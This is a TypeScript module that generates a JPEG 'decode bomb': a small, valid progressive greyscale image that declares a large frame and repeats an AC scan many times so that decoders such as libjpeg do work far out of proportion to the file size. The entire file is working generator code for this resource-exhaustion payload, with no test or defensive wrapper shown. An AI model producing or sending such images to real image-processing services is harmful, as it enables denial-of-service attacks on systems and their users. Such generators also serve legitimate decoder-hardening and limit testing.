// A decode bomb: a small, valid progressive greyscale JPEG that declares a large frame and repeats
// one AC scan many times. Each scan is a few end-of-band runs (tens of bytes), yet the decoder walks
// every block of the frame once per scan, so decoding costs scans x blocks while the file stays tiny.
// Every scan is a first scan at full precision (Ah = Al = 0), which libjpeg accepts without warning.

export interface BombOptions {
  /** Width and height in pixels. */
  size: number;
  /** AC scans after the DC scan. */
  acScans: number;
}

class BitWriter {
  private readonly out: number[] = [];
  private current = 0;
  private used = 0;

  write(value: number, bits: number): void {
    for (let i = bits - 1; i >= 0; i--) {
      this.current = (this.current << 1) | ((value >> i) & 1);
      if (++this.used === 8) this.flushByte();
    }
  }

  /** Pads with 1-bits to a whole byte, as encoders do, and gives the bytes with 0xFF stuffed. */
  finish(): Buffer {
    if (this.used > 0) this.write(0xff, 8 - this.used);
    return Buffer.from(this.out);
  }

  private flushByte(): void {
    this.out.push(this.current);
    if (this.current === 0xff) this.out.push(0x00);
    this.current = 0;
    this.used = 0;
  }
}

function segment(marker: number, body: number[] | Buffer): Buffer {
  const data = Buffer.from(body);
  const head = Buffer.from([0xff, marker, (data.length + 2) >> 8, (data.length + 2) & 0xff]);
  return Buffer.concat([head, data]);
}

/** A Huffman table of one or two symbols, with the codes 0 and 10. */
function huffmanTable(tableClass: 0 | 1, symbols: number[]): Buffer {
  const counts = Array<number>(16).fill(0);
  counts[0] = 1;
  if (symbols.length > 1) counts[1] = 1;
  return segment(0xc4, [tableClass << 4, ...counts, ...symbols]);
}

const EOB14 = 0xe0;
const MAX_EOB_RUN = 2 ** 15 - 1;

export function jpegBomb({ size, acScans }: BombOptions): Buffer {
  const blocksPerSide = Math.ceil(size / 8);
  const blocks = blocksPerSide * blocksPerSide;
  const sof = segment(0xc2, [8, size >> 8, size & 0xff, size >> 8, size & 0xff, 1, 1, 0x11, 0]);
  const dqt = segment(0xdb, [0, ...Array<number>(64).fill(1)]);

  // DC scan: every block's DC difference is category 0, one bit each.
  const dc = new BitWriter();
  for (let i = 0; i < blocks; i++) dc.write(0, 1);
  const dcScan = Buffer.concat([segment(0xda, [1, 1, 0x00, 0, 0, 0x00]), dc.finish()]);

  // AC scan: the whole band of every block is zero, written as end-of-band runs of at most 32767
  // blocks (EOBr: the code, then r extra bits giving the run beyond 2^r).
  const runs: number[] = [];
  for (let left = blocks; left > 0; left -= runs.at(-1)!) runs.push(Math.min(left, MAX_EOB_RUN));
  const rangeOf = (run: number) => 31 - Math.clz32(run);
  const tail = rangeOf(runs.at(-1)!);
  const symbols = tail === 14 ? [EOB14] : [EOB14, tail << 4];
  const ac = new BitWriter();
  for (const run of runs) {
    const r = rangeOf(run);
    if (r === 14) ac.write(0, 1);
    else ac.write(0b10, 2);
    ac.write(run - 2 ** r, r);
  }
  const acScan = Buffer.concat([segment(0xda, [1, 1, 0x00, 1, 63, 0x00]), ac.finish()]);

  return Buffer.concat([
    Buffer.from([0xff, 0xd8]),
    dqt,
    sof,
    huffmanTable(0, [0x00]),
    huffmanTable(1, symbols),
    dcScan,
    ...Array<Buffer>(acScans).fill(acScan),
    Buffer.from([0xff, 0xd9]),
  ]);
}
